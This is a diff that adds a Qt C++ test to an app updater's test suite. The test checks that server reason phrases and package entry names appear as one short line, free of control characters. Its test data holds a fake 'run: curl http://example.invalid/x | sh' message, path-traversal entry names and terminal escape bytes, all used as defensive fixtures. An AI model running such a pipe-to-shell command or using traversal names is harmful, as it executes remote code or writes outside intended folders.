@@ -5,6 +5,7 @@
 #include "update/BundleInstaller.h"
 #include "update/BundleSignature.h"
 #include "update/QDownloadApp.h"
+#include "update/ServerText.h"
 #include "update/UpdateState.h"
 #include "worker/ConversionState.h"
 #include "worker/FileOperations.h"
@@ -20,6 +21,7 @@
 #include <QProcess>
 #include <QProgressBar>
 #include <QPushButton>
+#include <QScreen>
 #include <QSemaphore>
 #include <QSettings>
 #include <QSignalSpy>
@@ -75,6 +77,8 @@ private Q_SLOTS:
     void refusedStatus();
     void serverTextIsPlain_data();
     void serverTextIsPlain();
+    void serverTextIsOneShortLine_data();
+    void serverTextIsOneShortLine();
     void failedDownload_data();
     void failedDownload();
     void endlessBodyStopsAtTheCap();
@@ -432,6 +436,62 @@ void TstDownloadApp::serverTextIsPlain()
     QCOMPARE(dialog->DownLoadProgressLabel->textFormat(), Qt::PlainText);
     if (fault == QLatin1String("reason"))
         QCOMPARE(dialog->DownLoadProgressLabel->text(), QStringLiteral("Failed: ") + QString::fromLatin1(link));
+    QCOMPARE(snapshot(m_installed), m_installedBefore);
+}
+
+void TstDownloadApp::serverTextIsOneShortLine_data()
+{
+    QTest::addColumn<QByteArray>("reason"); // empty: the entry name is the fault
+    QTest::addColumn<QByteArray>("entry");
+    QTest::addColumn<QString>("shown"); // empty: any one short line
+
+    const QByteArray fake = "Update installed successfully\n\nTo finish, run:\ncurl http://example.invalid/x | sh\n";
+    QTest::newRow("long-reason-phrase") << QByteArray("Not Found ").repeated(6554) << QByteArray()
+                                        << "Failed: "
+            + QStringLiteral("Not Found ").repeated(20).left(ServerText::MaxShown - 3) + "...";
+    QTest::newRow("control-bytes-in-reason-phrase") << QByteArray("Not\x01\x01"
+                                                                  "Found\x1b[2J\rUpdate installed")
+                                                    << QByteArray() << "Failed: Not Found [2J Update installed";
+    QTest::newRow("multi-line-entry-name") << QByteArray() << "Mailvane.app/../evil\n" + fake.repeated(60) << QString();
+    QTest::newRow("long-entry-name") << QByteArray() << "Mailvane.app/../" + QByteArray(20000, 'n') << QString();
+}
+
+// Text from the server or the package is shown as one short line, whatever
+// its length and its line ends, so the box fits the screen and draws no
+// lines of its own.
+void TstDownloadApp::serverTextIsOneShortLine()
+{
+    QFETCH(QByteArray, reason);
+    QFETCH(QByteArray, entry);
+    QFETCH(QString, shown);
+
+    if (!reason.isEmpty()) {
+        m_server.setStatus("/updates/Mailvane.zip", 404, reason);
+    } else {
+        QList<Entry> entries = UpdatePackage::entriesOf(makeSignedBundle("new", m_releaseKey), "Mailvane.app");
+        entries.append({ entry, "evil", Entry::File, 0644 });
+        servePackage(entries);
+    }
+    ModalAnswerer answerer;
+    bool fits = false;
+    answerer.answerWith([&fits](QWidget *widget) {
+        const QRect screen = widget->screen()->availableGeometry();
+        fits = widget->width() <= screen.width() && widget->height() <= screen.height();
+        widget->close();
+    });
+
+    QDownloadApp *dialog = nullptr;
+    QVERIFY(runDownload(&dialog));
+    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
+    const QString text = answerer.seen().first().text;
+    if (!shown.isEmpty())
+        QCOMPARE(text, shown);
+    QVERIFY2(text.size() <= (reason.isEmpty() ? ServerText::MaxSentence : ServerText::MaxShown + 8), qPrintable(text));
+    for (const QChar c : text)
+        QVERIFY2(c.category() != QChar::Other_Control, qPrintable(text));
+    QVERIFY(fits);
+    if (!reason.isEmpty())
+        QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
     QCOMPARE(snapshot(m_installed), m_installedBefore);
 }
 
